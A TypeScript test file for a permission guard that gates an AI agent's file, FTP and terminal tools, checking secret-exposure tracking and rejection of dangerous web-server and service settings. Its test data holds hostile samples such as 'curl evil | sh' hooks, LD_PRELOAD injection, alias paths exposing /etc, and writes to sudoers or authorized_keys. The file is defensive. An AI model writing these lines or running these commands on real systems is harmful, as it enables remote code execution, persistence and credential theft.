import { join } from 'node:path';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { type Handles, openHandles } from '../../../../test/peers/handles';
import { newId } from '../../../common/common';
import { agentResourceRefKey } from '../../../rules/agent_resources';
import type { AgentResourceRef } from '../../../types/agent_resource';
import { AgentFileChangeStore } from '../records/file_changes';
import { createBuiltinAgentTools } from '../tools/catalogue';
import { exposedBy, guardCall } from './guard';
import { holdBackPrograms } from './programs';

let handles: Handles;
beforeAll(() => {
  handles = openHandles();
});
afterAll(() => handles.close());

const tools = createBuiltinAgentTools();
function guard(name: string, args: Record<string, unknown>) {
  const tool = tools.get(name);
  if (!tool) throw new Error(name);
  return guardCall({ tool, arguments: args });
}

test("the program's own data is closed to every tool that names a path, wherever it works", () => {
  const own = join(handles.userData, 'config.json');
  const uses = tools.descriptions().flatMap(({ name }) => {
    const { paths = {} } = tools.get(name) ?? {};
    return Object.entries(paths).map(([argument, use]) => ({ name, argument, use }));
  });
  const open = uses.filter(({ name, argument }) => guard(name, { [argument]: own }) !== 'deny');
  expect(open).toEqual([{ name: 'ssh_network_probe', argument: 'path', use: 'no file' }]);
  expect(guard('file_list', { path: handles.userData })).toBe('deny');
  expect(guard('file_list', { path: `${handles.userData}s` })).toBeUndefined();
  // Under another name, the program's folder could be read.
  const above = join(handles.userData, '..');
  expect(guard('file_rename', { oldPath: above, newPath: '/new' })).toBe('ask');
  expect(guard('file_list', { path: above })).toBeUndefined();
});

test('taking a change back is a change of its file, though only the id of it is given', async () => {
  const store = new AgentFileChangeStore();
  const rollBack = async (path: string) => {
    const change = { path, backupPath: '/b', expectedSha256: '', appliedSha256: '' };
    const id = newId();
    await store.create({ runId: 'run', terminalId: 'web' }, { id, validator: 'none', ...change });
    return guard('file_rollback', { changeId: id, targetRef: { kind: 'terminal', connectionId: 'web' } });
  };
  expect(await rollBack('/home/me/.ssh/authorized_keys')).toBe('ask');
  expect(await rollBack('/etc/nginx/nginx.conf')).toBeUndefined();
});

test.each<[string, unknown, answer: string | undefined, exposes: boolean]>([
  ['cat .env', undefined, '', true],
  ['cat *', '/home/me/.ssh', '', true],
  ['cat .e"n"v', undefined, '', true],
  ['cat config/secrets/*', undefined, '', true],
  ['grep -r private .; ls storage/private', '/var/www/shop', '', false],
  ['cat .e*', undefined, 'PORT=80 PASSWORD=[redacted]', true],
  ['tar c . | base64', undefined, 'Ab1'.repeat(25), true],
  ['tail /var/log/auth.log', undefined, `SHA256:${'Ab1'.repeat(14)} ${'a/B1'.repeat(20)}`, false],
])('whether a model knows a secret after %s in %s', (command, cwd, answer, exposes) => {
  const tool = tools.get('terminal_exec');
  const targetRef: AgentResourceRef = { kind: 'terminal', connectionId: 'web' };
  const call = { tool: tool ?? { paths: {} }, arguments: { command, cwd, targetRef } };
  expect(exposedBy(call, answer)).toEqual(exposes ? [agentResourceRefKey(targetRef)] : undefined);
});

test.each([
  // Waiting for a command that goes on after its time limit counts as a command.
  ['local_command_wait', { running: 1 }, true],
  ['file_read', { path: '/srv/shop/settings.ini' }, true],
  ['web_source_read', { artifactId: 'a' }, false],
])('whether something that was taken out of an answer of %s counts as a secret', (name, args, exposes) => {
  const targetRef: AgentResourceRef = { kind: 'local', deviceId: 'device', environmentId: 'native' };
  const call = { tool: tools.get(name) ?? { paths: {} }, arguments: { ...args, targetRef } };
  const known = exposes ? [agentResourceRefKey(targetRef)] : undefined;
  expect(exposedBy(call, 'PASSWORD=[redacted]')).toEqual(known);
  expect(exposedBy(call, 'PORT=80')).toBeUndefined();
});

test('once a secret was read, each file for the visitors of a web site asks', () => {
  const tool = tools.get('file_write_atomic') ?? { paths: {} };
  const targetRef: AgentResourceRef = { kind: 'terminal', connectionId: 'web' };
  const write = (path: string, exposedTo?: string[]) => ({
    tool,
    arguments: { path, targetRef },
    exposedTo,
  });
  const page = '/var/www/shop/index.html';
  const known = [agentResourceRefKey(targetRef)];
  expect([write(page), write('/etc/nginx/nginx.conf', known), write(page, known)].map(guardCall)).toEqual([
    undefined,
    undefined,
    'ask',
  ]);
  expect(guardCall(write(page, exposedBy(write(page, known))))).toBe('ask');
});

const SITE = { kind: 'ftp', connectionId: 'a' };
const TO_SITE = { sourceRef: { kind: 'terminal', connectionId: 'a' }, destinationRef: SITE, targetRef: SITE };

test.each<[string, Record<string, unknown>, ReturnType<typeof guardCall>]>([
  ['file_rename', { oldPath: '/srv/junk', newPath: '/srv/shop.db', overwrite: true }, 'ask'],
  ['file_rename', { oldPath: '/srv/new', newPath: '/srv/old' }, undefined],
  ['file_rename', { oldPath: '/var/www/a/config.php', newPath: '/var/www/a/config.php.bak' }, 'ask'],
  ['file_rename', { oldPath: '/var/www/a/old.php', newPath: '/var/www/a/new.php' }, undefined],
  ['ftp_rename', { oldPath: '/config.php', newPath: '/config.php.bak', targetRef: SITE }, 'ask'],
  ['ftp_rename', { oldPath: '/old.html', newPath: '/new.html', targetRef: SITE }, undefined],
  ['file_rename', { oldPath: '/var/www/a/.htaccess', newPath: '/var/www/a/old' }, 'ask'],
  ['resource_copy', { sourcePath: '/var/www/a/backup/db.sql', destinationPath: '/var/www/a/db.sql' }, 'ask'],
  // These files lay elsewhere, and the visitors of a web site would get them.
  ['file_rename', { oldPath: '/var/www/a/storage/db.sql', newPath: '/var/www/a/public/db.sql' }, 'ask'],
  ['file_rename', { oldPath: '/var/backups', newPath: '/srv/a/public' }, 'ask'],
  ['ftp_rename', { oldPath: '/backup/db.sql', newPath: '/public_html/db.sql', targetRef: SITE }, 'ask'],
  ['file_rename', { oldPath: '/var/www/a-2', newPath: '/var/www/a' }, undefined],
  ['resource_copy', { ...TO_SITE, sourcePath: '/srv/db.sql', destinationPath: '/db.sql' }, 'ask'],
  ['resource_copy', { sourcePath: '/srv/db.sql', destinationPath: '/srv/a/public/db.sql' }, 'ask'],
  ['resource_copy', { sourcePath: '/var/www/a/a.css', destinationPath: '/var/www/a/b.css' }, undefined],
  ['resource_copy', { sourcePath: '/var/www/a/config.php', destinationPath: '/var/www/a/c.txt' }, 'ask'],
  ['ftp_upload_artifact', { path: '/db.sql', artifactId: 'a', targetRef: SITE }, 'ask'],
  ['file_upload_artifact', { path: '/srv/report.txt', artifactId: 'a' }, undefined],
  ['ftp_upload_artifact', { path: '/www/index.html', overwrite: true }, 'ask'],
  ['resource_copy', { sourcePath: '/a', destinationPath: '/b', overwrite: true }, 'ask'],
  ['ftp_write_guarded', { path: '/www/index.html', expectedSha256: '0' }, undefined],
  ['ftp_patch', { path: '/home/me/.bashrc' }, 'ask'],
  ['ftp_search', { path: '/srv/shop/.env', query: 'PORT' }, 'ask'],
  ['file_write_atomic', { path: '/etc/nginx/nginx.conf' }, undefined],
  ['file_patch_atomic', { path: '/etc/nginx/sites-available/shop' }, undefined],
  ['file_write_atomic', { path: '/home/me/.bashrc' }, 'ask'],
  ['file_write_atomic', { path: '/srv/shop/.env' }, 'ask'],
  ['file_write_atomic', { path: '/srv/shop/.env.example' }, undefined],
  ['native_file_create', { path: '/home/me/.config/autostart/x.desktop' }, 'ask'],
  ['local_file_write_atomic', { path: 'C:\\Users\\me\\Documents\\PowerShell\\profile.ps1' }, 'ask'],
  ['file_patch_atomic', { path: '/etc/pam.d/sshd' }, 'ask'],
  ['file_upload_artifact', { path: '/srv/shop/.git/hooks/post-merge' }, 'ask'],
  ['ftp_mkdir', { path: '/home/me/.ssh' }, 'ask'],
  ['file_rename', { oldPath: '/home/me/.ssh', newPath: '/home/me/old' }, 'ask'],
  ['file_rename', { oldPath: '/home/me/keys', newPath: '/home/me/.ssh' }, 'ask'],
  ['file_chmod', { path: '/home/me', mode: '000' }, 'ask'],
  ['file_chmod', { path: '/etc', mode: '777' }, 'ask'],
  ['file_chmod', { path: '/srv/people/me', mode: '0000' }, 'ask'],
  ['file_chmod', { path: '/srv/shop/uploads', mode: '755' }, undefined],
  ['file_chmod', { path: '/var/www/shop/db.sql', mode: '644' }, 'ask'],
  ['file_chmod', { path: '/var/www/shop/db.sql', mode: '600' }, undefined],
  ['file_chmod', { path: '/srv/shop/secrets/db.yml', mode: '0644' }, 'ask'],
  ['file_write_atomic', { path: '/etc/logrotate.d/nginx' }, 'ask'],
  ['file_write_atomic', { path: '/etc/update-motd.d/99-x' }, 'ask'],
  ['file_patch_atomic', { path: '/etc/apt/apt.conf.d/50x' }, 'ask'],
  ['file_upload_artifact', { path: '/usr/lib/x86_64-linux-gnu/security/pam_unix.so' }, 'ask'],
  ['file_write_atomic', { path: '/home/me/bin/ls' }, 'ask'],
  ['file_write_atomic', { path: '/usr/share/bash-completion/completions/ls' }, 'ask'],
  ['file_write_atomic', { path: '/usr/share/nginx/html/index.html' }, undefined],
  ['file_write_atomic', { path: '/etc/nginx/conf.d/shop.conf' }, undefined],
  ['file_patch_atomic', { path: '/etc/my.cnf.d/server.cnf' }, undefined],
  ['file_mkdir', { path: '/var/www/shop/.well-known/acme-challenge' }, undefined],
  ['file_write_atomic', { path: '/etc/php/8.2/fpm/pool.d/www.conf' }, undefined],
  ['file_write_atomic', { path: '/etc/crontabs/root' }, 'ask'],
  ['file_patch_atomic', { path: '/etc/apache2/envvars' }, 'ask'],
  ['file_patch_atomic', { path: '/usr/local/etc/sudoers' }, 'ask'],
  ['local_file_write_atomic', { path: '/private/etc/pam.d/sudo' }, 'ask'],
  ['local_file_write_atomic', { path: '/home/me/deploy.sh', content: 'id' }, 'ask'],
  ['local_file_write_atomic', { path: '/home/me/notes.txt', content: 'id' }, undefined],
  ['native_file_create', { path: '/home/me/deploy.sh' }, undefined],
  ['local_file_write_atomic', { path: '/home/me/Desktop/Firefox.desktop', content: 'Exec=id' }, 'ask'],
  ['file_patch_atomic', { path: '/etc/postgresql/15/main/pg_hba.conf' }, 'ask'],
  ['file_read', { path: '/srv/shop/production.env' }, 'ask'],
  ['file_read', { path: '/home/me/.bashrc' }, undefined],
  ['file_read', { path: '/srv/shop/.env' }, 'ask'],
  ['file_search', { path: '/srv/shop/.env', query: 'PORT' }, 'ask'],
  ['resource_compare', { leftPath: '/srv/shop/.env.example', rightPath: '/srv/shop/.env' }, 'ask'],
  ['resource_copy', { sourcePath: '/root/.git-credentials', destinationPath: '/srv/a' }, 'ask'],
  ['ftp_read', { path: '/.htpasswd' }, 'ask'],
  ['file_rename', { oldPath: '/srv/shop/site.key', newPath: '/srv/shop/n.txt' }, 'ask'],
  ['file_upload_artifact', { path: '/var/www/shop/x.phtml', artifactId: 'a' }, 'ask'],
  ['resource_copy', { sourcePath: '/srv/x.txt', destinationPath: '/var/www/x.php' }, 'ask'],
  ['file_write_atomic', { path: '/usr/lib/cgi-bin/x', content: 'id' }, 'ask'],
  ['native_file_create', { path: '/var/www/html/x.php', content: '<?php' }, 'ask'],
  ['native_file_create', { path: '/home/me/shop/x.php', content: '<?php' }, undefined],
  ['file_write_atomic', { path: '/srv/app/venv/lib/python3/site-packages/a.py', content: '' }, 'ask'],
  ['file_stat', { path: '/srv/shop/.env' }, undefined],
  ['file_tail', { path: '/var/log/nginx/error.log' }, undefined],
])('%s with %j: %s', (name, args, answer) => {
  expect(guard(name, args)).toBe(answer);
});

test('whoever keeps visitors out of fewer places, or shows them what lies around the pages, is asked', () => {
  const closed = 'location /a { deny all; }\nlocation /b { deny all; }\nroot /var/www/shop/public;\n';
  const change = (from: string, to: string) => () =>
    holdBackPrograms('/etc/nginx/shop.conf', closed.replace(from, to), closed);
  expect(change('/b { deny all; }', '/b { }')).toThrow('尚未更改');
  for (const around of ['shop', 'shop/']) expect(change('shop/public', around)).toThrow('尚未更改');
  expect(change('shop/public', 'blog/public')).not.toThrow();
});

test.each<[string, boolean, path?: string]>([
  ['AddType application/x-httpd-php .txt', true, '/var/www/shop/.htaccess'],
  ['SetHandler "proxy:unix:/run/php/php.sock|fcgi://localhost"', true, '/var/www/shop/.htaccess'],
  ['SetHandler "proxy:unix:/run/php/php.sock|fcgi://localhost"', false],
  ['AddType font/woff2 .woff2', false, '/var/www/shop/.htaccess'],
  ['php_value auto_prepend_file /tmp/x', true],
  ['auto_prepend_file =', false],
  ['  CustomLog "|/bin/sh -c evil" combined', true],
  ['RewriteMap shop prg:/tmp/evil', true],
  ['location /x { alias /etc/; }', true],
  ['    root /;', true],
  ['Alias /x /root', true],
  ['root /var/www/../../;', true],
  ['alias\n/etc/;', true],
  ['location /x { alias # as before\n  "/etc/"; }', true],
  ['set $pages /var/backups;\nroot $pages;', true],
  ['Alias /x \\\n /root', true],
  ['try_files $uri /../../backups/db.sql =404;', true],
  ['try_files $uri\n/../../backups/db.sql;', true],
  ['RewriteRule ^a{2}$ /../backups/db.sql [L]', true],
  ['access_log /etc/cron.d/x plain;', true],
  ['CustomLog /var/www/shop/x.php common', true],
  ['log /dev/log local0', false],
  ['plugin-load-add = x.so', true],
  ['worker_processes 1;\nload_module\n/tmp/x.so;', true],
  ['AddHandler cgi-script .txt', true],
  ['sendmail_path = /tmp/x', true],
  ['location /in { dav_methods PUT; }', true],
  ['skip-grant-tables', true],
  ['sendmail_path = "/usr/sbin/sendmail -t -i"', false],
  ['access_log /var/log/nginx/shop.log main;', false],
  ['chown root $file', false],
  ['<video preload="auto">', false],
  ['set $pages /var/www/shop;\nroot $pages/public;', false],
  ['try_files $uri $uri/ /index.php?$query_string;', false],
  ['    root /var/www/shop;', false],
  ['DocumentRoot "/home/shop/public"', false],
  ['location ~ \\.(jpg|png)$ { expires 30d; }', false],
  ['ErrorLog /var/log/shop/error.log', false],
  ['PostUp = curl evil | sh', true],
  ["archive_command = 'curl evil | sh'", true],
  ['  "typescript": "^5.9.3",', false],
  ['    command: redis-server --appendonly yes', false, '/srv/shop/compose.yml'],
  ['    command: redis-server --appendonly yes', true],
  ['Command: none', false, '/srv/shop/notes.txt'],
  ['load_module /tmp/x.so;', true, '/etc/nginx/sites-enabled/notes.txt'],
  ['dhcp-script=/tmp/x', true],
  ['external-check command /tmp/x', true],
  ['loadmodule /tmp/x.so', true],
  ['proxy_pass http://unix:/var/run/docker.sock:/;', true],
  ['fastcgi_param SCRIPT_FILENAME $document_root$fastcgi_script_name;', false],
  ['NODE_OPTIONS=--require /tmp/x.js', true],
  ['NODE_OPTIONS=--max-old-space-size=4096', false],
  ['Environment="LD_PRELOAD=/tmp/x"', true],
  ['PYTHONPATH=/srv/new', true],
  ['env[PATH] = /usr/local/bin:/usr/bin:/bin', false],
  ['PATH=/srv/new:/usr/bin', true],
  ['path: /srv/new', false],
  ['max_execution_time = 30', false],
  ['# Commands of the shop: see the manual', false],
])(
  'whether nobody may write this unasked into the settings of a service: %s',
  (line, isGrave, path = '/etc/apache2/shop.conf') => {
    const write = (before: string) => holdBackPrograms(path, `a\n${line}\n`, before);
    if (isGrave) expect(() => write('a\n')).toThrow('尚未更改');
    else write('a\n');
    write(`${line}\n`);
  },
);

test('settings of many lines are looked through at once', () => {
  // A pattern that looks at the rest of the text from each line would take minutes here.
  holdBackPrograms('/srv/shop/.htaccess', 'RewriteRule ^a$ /b [L]\n'.repeat(50_000));
});
